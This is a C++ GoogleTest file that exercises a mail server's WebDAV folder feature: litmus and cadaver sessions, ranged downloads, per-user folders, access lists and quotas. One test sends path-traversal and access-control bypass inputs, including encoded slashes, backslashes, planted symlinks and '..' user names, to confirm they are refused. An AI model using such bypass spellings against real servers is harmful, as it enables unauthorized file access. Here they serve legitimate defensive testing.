// The built mail server with Web Folders on its web UI: a folder published through the
// admin verbs (curl with Digest) answers litmus as the WebDAV layer does, a cadaver
// session puts, lists, gets, moves and deletes, curl downloads ranges (one, several read
// back by Python's email, past the end) and HEAD; users get folders of their own that no
// one else reaches, at the address their settings page shows over HTTP and TLS; the
// access list beside a definition decides every method; the browse page of hostile file
// names under a hostile Host header parses in html5lib with the names as text and runs no
// script in headless Chromium; a lock holds against everyone who does not name it,
// PROPFIND bodies cannot blow answers up, a huge listing holds no other client, and files
// carry entity tags and their types; COPY, MOVE and DELETE walk no tree while other
// clients wait, nor do usage counts, a lock holds through links, a locked folder shows
// its lock, and no two folders share an address in any case or spelling; a page or
// script one user puts in a folder runs in no other user's webmail (headless Chromium, an
// attacking site beside). A deleted or cleared folder is out of every client's reach at
// once and goes in the background, also after a restart, holding no other client, with
// the usage following it through a reload and through counts that walk beside it;
// folders on a tmpfs or bind mount below a published folder (in a mount namespace of the
// program's own) are deleted and moved as any other, a mount point is never hidden away,
// and addresses stored in older spellings are brought to the plain one at a start.
// Request bodies of strangers on every connection of the pool hold no more memory when
// they are megabytes than when they are kilobytes, and an honest PUT of megabytes, by
// its length or chunked, is stored byte for byte.
#include <fcntl.h>
#include <gtest/gtest.h>
#include <signal.h>
#include <sys/ptrace.h>
#include <sys/stat.h>
#include <sys/syscall.h>
#include <sys/wait.h>
#include <unistd.h>

#include <algorithm>
#include <atomic>
#include <chrono>
#include <cmath>
#include <cstdint>
#include <cstdio>
#include <cstring>
#include <filesystem>
#include <fstream>
#include <functional>
#include <iterator>
#include <map>
#include <regex>
#include <sstream>
#include <string>
#include <thread>
#include <vector>

#include "mailserver/application/mail_server_app.h"
#include "mailserver/application/testing/attacking_site.h"
#include "mailserver/application/testing/greeting_waits.h"
#include "mailserver/application/testing/program_admin.h"
#include "mailserver/application/testing/program_mailboxes.h"
#include "mailserver/application/testing/program_users.h"
#include "mailserver/smtp/testing/smtp_test_client.h"
#include "mailserver/webapps/webdav/dav_collection.h"
#include "mailserver/webapps/webfolders/testing/dav_clients.h"
#include "mailserver/webapps/webfolders/web_folder_removals.h"
#include "shared/application/testing/program_under_test.h"
#include "shared/base/testing/sanitizer_slowdown.h"
#include "shared/net/socket/testing/peer_process.h"
#include "shared/platform/testing/run_program.h"
#include "shared/platform/testing/scoped_test_folder.h"
#include "shared/platform/testing/test_pki.h"
#include "shared/platform/testing/wait_for.h"
#include "shared/web/http/testing/http_server_fixture.h"
#include "shared/web/interface/testing/python_script.h"
#include "shared/web/interface/testing/selenium_chromium.h"

namespace {

namespace fs = std::filesystem;

struct Answer {
  int status = 0;
  std::string head;
  std::string body;
};

class WebFoldersProgramTest : public ::testing::Test {
 protected:
  void SetUp() override {
    ASSERT_TRUE(program.IsReady());
    for (const char* name : {"alice", "bob", "carol", "jane", "janet", "x/y", ".."}) {
      ASSERT_TRUE(AddProgramUser(program, name, std::string(name) + "-Pw1"));
    }
    fs::create_directories(stage.Join("share"));
  }

  // The shipped settings with the test's ports, extra sections, and lines of the web
  // UI's section.
  void Start(const std::string& extra = "", const std::string& webUILines = "") {
    std::string settings = program.AdminSettings() + "[Administrator]\npassword=" + kAdminPassword + "\n" + extra;
    settings.insert(settings.find("[WebUI]\r\n") + std::strlen("[WebUI]\r\n"), webUILines);
    ASSERT_TRUE(WriteTestFile(program.Path("brindlowtarlen.cfg"), settings));
    const size_t before = program.CountInLog("Starting processing");
    ASSERT_GT(program.Start(), 0);
    ASSERT_TRUE(WaitFor([&] { return program.CountInLog("Starting processing") > before; }, 60000))
        << program.LogText();
  }
  void Stop() {
    program.Signal(SIGTERM);
    ChildExit exit;
    EXPECT_TRUE(program.WaitForExit(&exit, 30000));
  }

  // An admin verb through curl with Digest; the body posted as it stands.
  Answer Admin(const std::string& action, const std::string& body = "") {
    std::vector<std::string> arguments = {"--digest", "-u", std::string("Administrator:") + kAdminPassword};
    if (!body.empty()) {
      EXPECT_TRUE(WriteTestFile(stage.Join("admin-body"), body));
      arguments.insert(arguments.end(), {"--data-binary", "@" + stage.Join("admin-body")});
    }
    arguments.push_back("http://127.0.0.1:" + std::to_string(program.AdminPort()) + "/service?action=" + action);
    return Curl(arguments);
  }

  // The same admin verb (without a body) `times` times at once in one curl run; the
  // statuses.
  std::vector<int> AdminAtOnce(const std::string& action, int times) {
    std::vector<std::string> arguments = {"curl", "-s", "-m", "60", "--parallel", "--parallel-immediate", "--digest",
                                          "-u", std::string("Administrator:") + kAdminPassword, "-w", "%{http_code}\n"};
    const std::string url = "http://127.0.0.1:" + std::to_string(program.AdminPort()) + "/service?action=" + action;
    for (int i = 0; i < times; ++i) arguments.insert(arguments.end(), {"-o", "/dev/null", url});
    std::istringstream codes(RunProgram(arguments, 300000).output);
    std::vector<int> statuses;
    for (int code = 0; codes >> code;) statuses.push_back(code);
    return statuses;
  }

  // A reload (SIGHUP), waited for.
  void Reconfigure() {
    const size_t done = program.CountInLog("Complete.");
    ASSERT_TRUE(program.Signal(SIGHUP));
    ASSERT_TRUE(program.WaitForLog("Complete.", 60000, done + 1)) << program.LogText();
  }

  // curl against the web UI; the user logs in with Digest ("" for none). Runs at the same
  // time each keep their answer in files of their own tag.
  Answer Web(const std::string& user, std::vector<std::string> arguments, const std::string& path,
             const std::string& tag = "") {
    if (!user.empty()) arguments.insert(arguments.begin(), {"--digest", "-u", user + ":" + user + "-Pw1"});
    arguments.push_back(Url(path));
    return Curl(arguments, tag);
  }

  Answer Curl(std::vector<std::string> arguments, const std::string& tag = "") {
    const std::string head = stage.Join("head" + tag);
    const std::string body = stage.Join("body" + tag);
    fs::remove(head);
    fs::remove(body);
    arguments.insert(arguments.begin(), {"curl", "-s", "-m", "60", "-D", head, "-o", body, "-w", "%{http_code}"});
    const ProgramRun run = RunProgram(arguments, 90000);
    Answer answer;
    answer.status = std::atoi(run.output.c_str());
    answer.head = ReadTestFile(head);
    answer.body = ReadTestFile(body);
    return answer;
  }

  // Several requests of one user in one curl run (each its arguments, the path last), one
  // after the other or, atOnce, all at the same time.
  std::vector<Answer> WebAll(const std::string& user, const std::vector<std::vector<std::string>>& requests,
                             bool atOnce = false) {
    std::vector<std::string> arguments = {"curl", "-s", "-m", "60"};
    if (atOnce) arguments.insert(arguments.end(), {"--parallel", "--parallel-immediate"});
    for (size_t i = 0; i < requests.size(); ++i) {
      if (i > 0) arguments.push_back("--next");
      const std::string n = std::to_string(i);
      fs::remove(stage.Join("head" + n));
      fs::remove(stage.Join("body" + n));
      arguments.insert(arguments.end(), {"--digest", "-u", user + ":" + user + "-Pw1", "-D", stage.Join("head" + n),
                                         "-o", stage.Join("body" + n), "-w", "%{urlnum} %{http_code}\n"});
      arguments.insert(arguments.end(), requests[i].begin(), requests[i].end() - 1);
      arguments.push_back(Url(requests[i].back()));
    }
    // Each line names its request: transfers at the same time end in any order.
    std::istringstream codes(RunProgram(arguments, 300000).output);
    std::vector<Answer> answers(requests.size());
    size_t request = 0;
    int code = 0;
    while (codes >> request >> code) {
      if (request < answers.size()) answers[request].status = code;
    }
    for (size_t i = 0; i < answers.size(); ++i) {
      answers[i].head = ReadTestFile(stage.Join("head" + std::to_string(i)));
      answers[i].body = ReadTestFile(stage.Join("body" + std::to_string(i)));
    }
    return answers;
  }

  // Starts the program in a mount namespace of its own, after the mounts of the script
  // (sh; "$0" is the stage's folder): nothing it mounts is seen outside the program, and
  // all of it goes with the program. A machine where the namespace cannot be made fails
  // the test at the start.
  void StartWithMounts(const std::string& mounts) {
    const std::string script = "set -e\n" + mounts + "exec \"$@\"\n";
    program.SetLauncher({"/usr/bin/unshare", "-rm", "/bin/sh", "-c", script, stage.Join("")});
    Start();
  }
  // Whether the Web Folders log holds the text, waited for: lines reach the file within
  // about a second.
  bool WebFoldersLogHas(const std::string& text) {
    return WaitFor([&] { return ReadTestFile(program.Path("logs/Web Folders.log")).find(text) != std::string::npos; }, 30000);
  }
  std::string WebFoldersLog() const { return ReadTestFile(program.Path("logs/Web Folders.log")); }
  size_t CountInWebFoldersLog(const std::string& text) const {
    const std::string log = ReadTestFile(program.Path("logs/Web Folders.log"));
    size_t count = 0;
    for (size_t at = log.find(text); at != std::string::npos; at = log.find(text, at + 1)) ++count;
    return count;
  }

  // A path as the program sees it, mounts and all.
  std::string Seen(const std::string& path) const { return "/proc/" + std::to_string(program.Pid()) + "/root" + path; }

  std::string Url(const std::string& path) const {
    return "http://127.0.0.1:" + std::to_string(program.WebUIPort()) + path;
  }

  // Publishes the stage's share at the URI; its uid.
  std::string AddShare(const std::string& uri, const std::string& more = "") {
    return AddFolder(uri, stage.Join("share"), more);
  }

  // Publishes the folder at the URI; its uid.
  std::string AddFolder(const std::string& uri, const std::string& path, const std::string& more = "") {
    const Answer added = Admin("WEBFOLDERADD", "Name=Share\nURI=" + uri + "\nPath=" + path + "\nEnable=1\n" + more);
    EXPECT_EQ(added.status, 200) << added.body;
    const std::string list = Admin("WEBFOLDERGETLIST").body;
    std::smatch match;
    const std::regex uid("<webfolder uid=\"([^\"]*)\"[^>]* uri=\"" + uri + "\"");
    if (!std::regex_search(list, match, uid)) return "";
    return match[1];
  }

  static std::string Python(const std::string& script, const std::vector<std::string>& arguments) {
    std::string output;
    RunPythonScript(script, arguments, &output);
    return output;
  }

  ProgramUnderTest program{QZV_BRINDLOWTARLEN_PATH, kMailServerProductName};
  ScopedTestFolder stage;
};

// The shipped defaults: logins required, no user folders.
TEST_F(WebFoldersProgramTest, APublishedFolderServesLitmusCadaverAndRangedDownloads) {
  Start();
  const std::string uid = AddShare("/share", "Login=1\nQuota=2048\n");
  ASSERT_FALSE(uid.empty());
  Answer got = Admin("WEBFOLDERGET&uid=" + uid);
  EXPECT_EQ(got.status, 200);
  EXPECT_NE(got.body.find("\nQuota=2048\n"), std::string::npos) << got.body;
  EXPECT_NE(got.body.find("\nPath=" + stage.Join("share") + "\n"), std::string::npos) << got.body;
  ASSERT_TRUE(WriteTestFile(stage.Join("list.xml"), Admin("WEBFOLDERGETLIST").body));
  EXPECT_EQ(RunProgram({"xmllint", "--noout", stage.Join("list.xml")}).exitCode, 0);
  EXPECT_EQ(Admin("LISTGET&store=mail").status, 501);
  EXPECT_EQ(Admin("LISTGET&store=webfolders").body, ReadTestFile(stage.Join("list.xml")));
  // The program's own admin client prints the same list, and a line end.
  const ProgramRun tool = RunProgram({program.Path(program.Name()), "-actionWEBFOLDERGETLIST",
                                      std::string("-password") + kAdminPassword},
                                     60000);
  EXPECT_EQ(tool.output, ReadTestFile(stage.Join("list.xml")) + "\n");
  EXPECT_EQ(Admin("WEBFOLDERSET&uid=nope", "Name=x").status, 404);

  // The definition file parses in Python, quota in bytes.
  const std::string definition = program.Path("data/webfolders/" + uid + ".dat");
  EXPECT_EQ(Python("import sys, xml.etree.ElementTree as E\n"
                   "e = E.parse(sys.argv[1]).getroot()\nprint(e.get('uri'), e.get('quota'), e.find('path').text)\n",
                   {definition}),
            "/share 2097152 " + stage.Join("share") + "\n");

  // Without a login nothing is served; then litmus, logged in as alice.
  EXPECT_EQ(Web("", {"-X", "PROPFIND"}, "/share/").status, 401);
  fs::create_directories(stage.Join("share/litmus"));  // litmus makes its collection in it
  ExpectOnlyKnownLitmusFailures(Url("/share/litmus/"), stage.Path(), "alice", "alice-Pw1");

  // cadaver: put, list, get, move, delete.
  const std::string work = stage.Join("cadaver/");
  fs::create_directories(work);
  ASSERT_TRUE(WriteTestFile(work + "local.txt", "from cadaver\n"));
  const std::string output = RunCadaver(Url("/share/"), "alice", "alice-Pw1", work,
                                        "put local.txt\nls\nget local.txt fetched.txt\nmove local.txt moved.txt\n"
                                        "ls\ndelete moved.txt\nls\nquit\n");
  EXPECT_EQ(ReadTestFile(work + "fetched.txt"), "from cadaver\n") << output;
  EXPECT_NE(output.find("moved.txt"), std::string::npos) << output;
  EXPECT_FALSE(fs::exists(stage.Join("share/local.txt"))) << output;
  EXPECT_FALSE(fs::exists(stage.Join("share/moved.txt"))) << output;

  // Downloads of a 1,000-byte file.
  std::string data;
  for (int i = 0; i < 1000; ++i) data.push_back(static_cast<char>('A' + i % 26));
  ASSERT_TRUE(WriteTestFile(stage.Join("share/data.bin"), data));
  Answer range = Web("alice", {"-r", "0-99"}, "/share/data.bin");
  EXPECT_EQ(range.status, 206);
  EXPECT_EQ(range.body, data.substr(0, 100));
  Answer two = Web("alice", {"-r", "0-9,900-909"}, "/share/data.bin");
  EXPECT_EQ(two.status, 206);
  ASSERT_TRUE(WriteTestFile(stage.Join("parts.eml"), "Content-Type: " +
                                                         std::regex_replace(two.head, std::regex("(?:.|\r|\n)*[Cc]ontent-[Tt]ype: ([^\r\n]*)(?:.|\r|\n)*"), "$1") +
                                                         "\r\n\r\n" + two.body));
  EXPECT_EQ(Python("import sys, email\n"
                   "m = email.message_from_binary_file(open(sys.argv[1], 'rb'))\n"
                   "for p in m.get_payload():\n    print(p['Content-Range'], p.get_payload())\n",
                   {stage.Join("parts.eml")}),
            "bytes 0-9/1000 " + data.substr(0, 10) + "\nbytes 900-909/1000 " + data.substr(900, 10) + "\n")
      << two.head;
  EXPECT_EQ(Web("alice", {"-r", "2000-3000"}, "/share/data.bin").status, 416);
  Answer head = Web("alice", {"-I"}, "/share/data.bin");
  EXPECT_EQ(head.status, 200);
  // curl -I files the heads as its output: the 401 and the 200, and no byte of the file.
  EXPECT_EQ(head.body.find(data.substr(0, 20)), std::string::npos) << head.body;
  EXPECT_NE(head.head.find("Content-Length: 1000"), std::string::npos) << head.head;
  Stop();
}

TEST_F(WebFoldersProgramTest, UserFoldersBelongToTheirOwnersAlone) {
  Start("[WebFolders]\nuserfolders=on\n");
  EXPECT_EQ(Web("jane", {"-X", "PROPFIND", "-H", "Depth: 0"}, "/userfolders/jane/").status, 207);
  EXPECT_TRUE(fs::is_directory(program.Path("data/webfolders/user/jane")));
  EXPECT_EQ(Web("jane", {"-X", "PUT", "--data-binary", "x"}, "/userfolders/jane/note.txt").status, 201);
  // Invisible in the root listing.
  const Answer root = Web("jane", {"-X", "PROPFIND", "-H", "Depth: 1"}, "/");
  EXPECT_EQ(root.body.find("userfolders"), std::string::npos) << root.body;
  // jane makes nothing under janet's name, and janet's own folder is closed to her.
  EXPECT_EQ(Web("jane", {"-X", "MKCOL"}, "/userfolders/janet/").status / 100, 4);
  EXPECT_FALSE(fs::exists(program.Path("data/webfolders/user/janet")));
  EXPECT_EQ(Web("janet", {"-X", "PROPFIND", "-H", "Depth: 0"}, "/userfolders/janet/").status, 207);
  for (const char* method : {"PROPFIND", "GET", "DELETE"}) {
    EXPECT_EQ(Web("jane", {"-X", method}, "/userfolders/janet/").status, 403) << method;
  }
  // Names that are no single file name get no folder, wherever the request points.
  EXPECT_EQ(Web("x/y", {"-X", "PROPFIND", "-H", "Depth: 0"}, "/userfolders/x/y/").status / 100, 4);
  EXPECT_EQ(Web("..", {"--path-as-is", "-X", "MKCOL"}, "/userfolders/../").status / 100, 4);
  EXPECT_FALSE(fs::exists(program.Path("data/webfolders/user/x")));
  EXPECT_EQ(Admin("WEBFOLDERGETLIST").body.find("x/y"), std::string::npos);
  // The settings area shows jane the web folder page after her login.
  const std::string jar = stage.Join("jane.jar");
  const ProgramRun login = RunProgram({"curl", "-s", "-c", jar, "-b", jar, "--data-urlencode", "QZV_USER=jane",
                                       "--data-urlencode", "QZV_PASS=jane-Pw1", "-d", "QZV_LOGIN=Log+in",
                                       Url("/settings/")},
                                      30000);
  const ProgramRun settings =
      RunProgram({"curl", "-s", "-c", jar, "-b", jar, Url("/settings/?area=settings&page=2")}, 30000);
  EXPECT_NE(settings.output.find("/userfolders/jane/</code>"), std::string::npos) << login.output << settings.output;
  EXPECT_NE(settings.output.find("fnSettings('settings','2')"), std::string::npos) << settings.output;
  Stop();
}

// The settings page shows the address the user's folder answers at: the scheme and host
// the page was asked for, and the user-folder URI as set, over plain HTTP and over TLS.
TEST_F(WebFoldersProgramTest, TheSettingsPageShowsTheAddressTheUserFolderAnswersAt) {
  const TestPki& pki = GetTestPki();
  ASSERT_TRUE(pki.ok);
  const int tlsPort = FreePortBelowEphemeralRange(nullptr, false);
  Start("[WebFolders]\nuserfolders=on\nuserfolderuri=/dav/home\n",
        "sslportenable=yes\r\nsslhost=127.0.0.1\r\nsslport=" + std::to_string(tlsPort) + "\r\nsslcert=" +
            pki.serverCertificate + "\r\nsslpkey=" + pki.serverKey + "\r\n");
  const std::string plain = "http://127.0.0.1:" + std::to_string(program.WebUIPort());
  const std::string tls = "https://127.0.0.1:" + std::to_string(tlsPort);
  const struct {
    std::string base;
    std::vector<std::string> options;
    std::string shown;
  } cases[] = {
      {plain, {}, plain + "/dav/home/jane/"},
      {tls, {"--cacert", pki.caCertificate}, tls + "/dav/home/jane/"},
      // The host is the one the browser asked for, as a proxy in front passes it on.
      {plain, {"-H", "Host: mail.example.test:8080"}, "http://mail.example.test:8080/dav/home/jane/"},
  };
  for (const auto& item : cases) {
    SCOPED_TRACE(item.base + " " + item.shown);
    const std::string jar = stage.Join("jane.jar");
    fs::remove(jar);
    std::vector<std::string> curl = {"curl", "-s", "-c", jar, "-b", jar};
    curl.insert(curl.end(), item.options.begin(), item.options.end());
    std::vector<std::string> login = curl;
    login.insert(login.end(), {"--data-urlencode", "QZV_USER=jane", "--data-urlencode", "QZV_PASS=jane-Pw1", "-d",
                               "QZV_LOGIN=Log+in", item.base + "/settings/"});
    RunProgram(login, 30000);
    curl.push_back(item.base + "/settings/?area=settings&page=2");
    const ProgramRun page = RunProgram(curl, 30000);
    std::smatch shown;
    ASSERT_TRUE(std::regex_search(page.output, shown, std::regex("<code id=\"webfolderaddress\">([^<]*)</code>")))
        << page.output;
    EXPECT_EQ(shown[1], item.shown);
  }
  // The folder answers at the addresses shown.
  for (const std::vector<std::string>& client :
       std::vector<std::vector<std::string>>{{plain + "/dav/home/jane/"}, {"--cacert", pki.caCertificate, tls + "/dav/home/jane/"}}) {
    std::vector<std::string> request = {"--digest", "-u", "jane:jane-Pw1", "-X", "PROPFIND", "-H", "Depth: 0"};
    request.insert(request.end(), client.begin(), client.end());
    EXPECT_EQ(Curl(request).status, 207) << client.back();
  }
  EXPECT_TRUE(fs::is_directory(program.Path("data/webfolders/user/jane")));
  Stop();
}

TEST_F(WebFoldersProgramTest, TheAccessListBesideTheDefinitionDecidesEveryMethod) {
  Start();
  const std::string uid = AddShare("/share", "Login=1\n");
  ASSERT_FALSE(uid.empty());
  Stop();
  ASSERT_TRUE(WriteTestFile(program.Path("data/webfolders/" + uid + ".dat.acl"), "alice lr"));
  ASSERT_TRUE(WriteTestFile(stage.Join("share/a.txt"), "a"));
  Start();
  for (const std::vector<std::string>& request :
       std::vector<std::vector<std::string>>{{"-X", "GET"}, {"-X", "PROPFIND"}, {"-X", "PUT", "--data-binary", "x"}, {"-X", "DELETE"},
                                             {"-X", "MKCOL"}}) {
    const std::string path = request[1] == "MKCOL" ? "/share/new/" : "/share/a.txt";
    EXPECT_EQ(Web("bob", request, path).status, 403) << request[1];
  }
  EXPECT_EQ(Web("alice", {}, "/share/a.txt").body, "a");
  EXPECT_EQ(Web("alice", {"-X", "PUT", "--data-binary", "x"}, "/share/b.txt").status, 403);
  EXPECT_FALSE(fs::exists(stage.Join("share/b.txt")));
  Stop();
}

// Every entry below the folder: its path, and its content (its size when long), link
// target or "/".
std::string TreeOf(const std::string& folder) {
  std::vector<std::string> entries;
  // The names below the folder as they stand (no path made canonical: the folder may be
  // one a program sees through its own mounts).
  const size_t prefix = folder.size() + (folder.empty() || folder.back() != '/' ? 1 : 0);
  for (const fs::directory_entry& entry : fs::recursive_directory_iterator(folder)) {
    std::string line = entry.path().string().substr(prefix) + " ";
    if (entry.is_symlink()) {
      line += "-> " + fs::read_symlink(entry.path()).string();
    } else if (entry.is_directory()) {
      line += "/";
    } else {
      const std::string content = ReadTestFile(entry.path().string());
      line += content.size() <= 64 ? content : std::to_string(content.size()) + " bytes";
    }
    entries.push_back(line);
  }
  std::sort(entries.begin(), entries.end());
  std::string tree;
  for (const std::string& line : entries) tree += line + "\n";
  return tree;
}

// /dav publishes share/ (carol may write), /dav/hr publishes share/hr/ (alice only), and
// the user folders lie in share/users/: no spelling of a path and no link takes carol into
// hr or janet into jane's folder, whatever the method; the owners still get in.
TEST_F(WebFoldersProgramTest, ANestedFolderKeepsItsAccessListWhateverThePathSays) {
  fs::create_directories(stage.Join("share/hr"));
  const std::string settings = "[WebFolders]\nuserfolders=on\nuserfolderpath=" + stage.Join("share/users/") + "\n";
  Start(settings);
  const std::string outer = AddShare("/dav", "Login=1\n");
  const std::string inner = AddFolder("/dav/hr", stage.Join("share/hr"), "Login=1\n");
  ASSERT_FALSE(outer.empty());
  ASSERT_FALSE(inner.empty());
  // The users' folders are made by their first requests.
  EXPECT_EQ(Web("jane", {"-X", "PUT", "--data-binary", "mine"}, "/userfolders/jane/note.txt").status, 201);
  EXPECT_EQ(Web("janet", {"-X", "PUT", "--data-binary", "own"}, "/userfolders/janet/own.txt").status, 201);
  Stop();
  ASSERT_TRUE(WriteTestFile(program.Path("data/webfolders/" + outer + ".dat.acl"), "carol lrwt"));
  ASSERT_TRUE(WriteTestFile(program.Path("data/webfolders/" + inner + ".dat.acl"), "alice lrwt"));
  ASSERT_TRUE(WriteTestFile(stage.Join("share/hr/salary.txt"), "secret"));
  ASSERT_TRUE(WriteTestFile(stage.Join("share/a.txt"), "a"));
  fs::create_directory_symlink("hr", stage.Join("share/link"));
  fs::create_directory_symlink("../jane", stage.Join("share/users/janet/peek"));
  const std::string before = TreeOf(stage.Join("share"));
  Start(settings);

  const std::string lockBody =
      "<?xml version=\"1.0\"?><D:lockinfo xmlns:D=\"DAV:\"><D:lockscope><D:exclusive/></D:lockscope>"
      "<D:locktype><D:write/></D:locktype></D:lockinfo>";
  const std::string patchBody =
      "<?xml version=\"1.0\"?><D:propertyupdate xmlns:D=\"DAV:\"><D:set><D:prop>"
      "<D:getlastmodified>Mon, 01 Jan 2001 00:00:00 GMT</D:getlastmodified></D:prop></D:set></D:propertyupdate>";
  const struct {
    const char* user;
    const char* folder;  // a spelling of the protected folder, "/"-ended
    const char* file;    // the protected file in it
    const char* mine;    // a file the user may read and write in the chosen collection ("": none)
  } paths[] = {
      {"carol", "/dav/hr/", "salary.txt", "/dav/a.txt"},
      {"carol", "/dav//hr/", "salary.txt", "/dav/a.txt"},
      {"carol", "/dav///hr/", "salary.txt", "/dav/a.txt"},
      {"carol", "/dav/%2Fhr/", "salary.txt", "/dav/a.txt"},
      {"carol", "/dav/%5Chr/", "salary.txt", "/dav/a.txt"},
      {"carol", "/dav/\\hr/", "salary.txt", "/dav/a.txt"},
      {"carol", "/dav/link/", "salary.txt", "/dav/a.txt"},
      {"carol", "/dav/users/jane/", "note.txt", "/dav/a.txt"},
      {"janet", "/userfolders//jane/", "note.txt", ""},
      {"janet", "/userfolders/%2Fjane/", "note.txt", ""},
      {"janet", "/userfolders/%5Cjane/", "note.txt", ""},
      {"janet", "/userfolders/\\jane/", "note.txt", ""},
      {"janet", "/userfolders/janet/peek/", "note.txt", "/userfolders/janet/own.txt"},
  };
  for (const auto& p : paths) {
    const std::string folder = p.folder;
    const std::string file = folder + p.file;
    const std::string out = p.user == std::string("carol") ? "/dav/" : "/userfolders/janet/";
    // Each request: method, curl's arguments, the path.
    std::vector<std::vector<std::string>> requests = {
        {"GET", file},
        {"PROPFIND", "-H", "Depth: 0", file},
        {"PROPFIND", "-H", "Depth: 1", folder},
        {"PUT", "--data-binary", "overwritten", file},
        {"PROPPATCH", "--data-binary", patchBody, file},
        {"DELETE", file},
        {"LOCK", "--data-binary", lockBody, file},
        {"LOCK", "--data-binary", lockBody, folder + "new.txt"},
        {"MKCOL", folder + "made/"},
        {"COPY", "-H", "Destination: " + Url(out + "stolen.txt"), file},
        {"MOVE", "-H", "Destination: " + Url(out + "moved.txt"), file},
    };
    if (*p.mine != 0) {
      requests.push_back({"COPY", "-H", "Destination: " + Url(folder + "planted.txt"), p.mine});
      requests.push_back({"MOVE", "-H", "Destination: " + Url(folder + "planted.txt"), p.mine});
    }
    for (std::vector<std::string>& request : requests) request.insert(request.begin(), {"--path-as-is", "-X"});
    const std::vector<Answer> answers = WebAll(p.user, requests);
    for (size_t i = 0; i < requests.size(); ++i) {
      const std::string what = std::string(p.user) + " " + requests[i][2] + " " + requests[i].back();
      // A copy or move into the inner collection through its own URL leaves its source's
      // collection: refused as such (502).
      const bool leaves = requests[i].back() == p.mine && answers[i].status == 502;
      EXPECT_TRUE(answers[i].status == 403 || answers[i].status == 404 || leaves)
          << what << ": " << answers[i].status << "\n" << answers[i].body;
      EXPECT_EQ(answers[i].body.find("secret"), std::string::npos) << what;
      EXPECT_EQ(answers[i].body.find("mine"), std::string::npos) << what;
    }
  }
  EXPECT_EQ(TreeOf(stage.Join("share")), before);
  // The owners get in, by any spelling.
  EXPECT_EQ(Web("alice", {}, "/dav/hr/salary.txt").body, "secret");
  EXPECT_EQ(Web("alice", {"--path-as-is"}, "/dav//hr/salary.txt").body, "secret");
  EXPECT_EQ(Web("jane", {"--path-as-is"}, "/userfolders//jane/note.txt").body, "mine");
  EXPECT_EQ(Web("carol", {}, "/dav/a.txt").body, "a");
  Stop();
}

// Every entry's bytes below the folder.
int64_t BytesIn(const std::string& folder) {
  int64_t bytes = 0;
  for (const fs::directory_entry& entry : fs::recursive_directory_iterator(folder)) {
    if (entry.is_regular_file()) bytes += static_cast<int64_t>(entry.file_size());
  }
  return bytes;
}

// Whether every removal in the published folder has ended: no hidden place of removals
// is left in it, at its root or at the root of a file system mounted below it.
bool RemovalsEnded(const std::string& share) {
  std::error_code error;
  for (auto at = fs::recursive_directory_iterator(share, error); !error && at != fs::recursive_directory_iterator();
       at.increment(error)) {
    if (at->path().filename() == kWebFolderRemovalsName) return false;
  }
  return !error;
}

// A 10 KB folder: every write that adds bytes is weighed before it is done, in bytes, and
// one the quota has no room for answers 507 and leaves nothing behind.
TEST_F(WebFoldersProgramTest, TheQuotaBoundsEveryWriteInBytes) {
  Start();
  // 50 KB: every file and folder costs a 4,096-byte block besides its bytes.
  ASSERT_FALSE(AddShare("/q", "Login=1\nQuota=50\n").empty());
  const auto put = [&](const std::string& path, size_t size) {
    EXPECT_TRUE(WriteTestFile(stage.Join("upload"), std::string(size, 'u')));
    return Web("alice", {"-X", "PUT", "--data-binary", "@" + stage.Join("upload")}, path).status;
  };
  const auto transfer = [&](const char* method, const std::string& from, const std::string& to) {
    return Web("alice", {"-X", method, "-H", "Destination: " + Url(to)}, from).status;
  };
  // Ten files of 1,023 bytes and their blocks stay below 51,200 bytes; the eleventh would not.
  int stored = 0;
  for (int n = 0; n < 12; ++n) {
    const int status = put("/q/f" + std::to_string(n) + ".bin", 1023);
    EXPECT_TRUE(status == 201 || status == 507) << status;
    stored += status == 201 ? 1 : 0;
  }
  EXPECT_EQ(stored, 10);
  EXPECT_EQ(BytesIn(stage.Join("share")), 10 * 1023);
  for (int n = 0; n < 10; ++n) EXPECT_EQ(Web("alice", {"-X", "DELETE"}, "/q/f" + std::to_string(n) + ".bin").status, 200);

  EXPECT_EQ(put("/q/big.bin", 24000), 201);
  // Copies into the folder and into a new folder: no room; into a missing one: no folder.
  EXPECT_EQ(transfer("COPY", "/q/big.bin", "/q/copy.bin"), 507);
  EXPECT_EQ(Web("alice", {"-X", "MKCOL"}, "/q/sub/").status / 100, 2);
  EXPECT_EQ(transfer("COPY", "/q/big.bin", "/q/sub/copy.bin"), 507);
  EXPECT_EQ(transfer("COPY", "/q/big.bin", "/q/new/copy.bin"), 409);
  EXPECT_FALSE(fs::exists(stage.Join("share/new")));
  // A move adds nothing, and the bytes it moves are counted once.
  EXPECT_EQ(transfer("MOVE", "/q/big.bin", "/q/sub/moved.bin"), 200);
  EXPECT_EQ(put("/q/small.bin", 12000), 201);
  EXPECT_EQ(put("/q/more.bin", 300), 507);
  // Writes that shrink the folder always pass.
  EXPECT_EQ(put("/q/sub/moved.bin", 1000), 200);
  EXPECT_EQ(put("/q/more.bin", 300), 201);
  EXPECT_EQ(TreeOf(stage.Join("share")), "more.bin 300 bytes\nsmall.bin 12000 bytes\nsub /\nsub/moved.bin 1000 bytes\n");
  Stop();
}

// Folders and empty files are not free, and nothing makes a missing parent: PUT, MKCOL,
// COPY and MOVE into a folder that does not exist answer 409 and make nothing.
TEST_F(WebFoldersProgramTest, FoldersAndEmptyFilesCountAndNoParentIsMade) {
  Start();
  ASSERT_TRUE(WriteTestFile(stage.Join("share/f.txt"), ""));
  ASSERT_FALSE(AddShare("/q", "Login=1\nQuota=100\n").empty());
  for (const auto& request : std::vector<std::vector<std::string>>{
           {"-X", "PUT", "--data-binary", "x", "/q/none/x.txt"},
           {"-X", "MKCOL", "/q/a/b/"},
           {"-X", "COPY", "-H", "Destination: " + Url("/q/deep/1/2/f.txt"), "/q/f.txt"},
           {"-X", "MOVE", "-H", "Destination: " + Url("/q/deep/1/2/f.txt"), "/q/f.txt"}}) {
    std::vector<std::string> arguments(request.begin(), request.end() - 1);
    EXPECT_EQ(Web("alice", arguments, request.back()).status, 409) << request[1] << " " << request.back();
  }
  EXPECT_EQ(TreeOf(stage.Join("share")), "f.txt \n");
  // 102,400 bytes hold 24 blocks besides the one file's: then neither folders nor empty
  // files fit.
  std::vector<std::vector<std::string>> made;
  for (int n = 0; n < 30; ++n) made.push_back({"-X", "MKCOL", "/q/d" + std::to_string(n) + "/"});
  for (int n = 0; n < 10; ++n) made.push_back({"-X", "PUT", "--data-binary", "", "/q/e" + std::to_string(n)});
  int folders = 0;
  int files = 0;
  const std::vector<Answer> answers = WebAll("alice", made);
  for (size_t i = 0; i < answers.size(); ++i) {
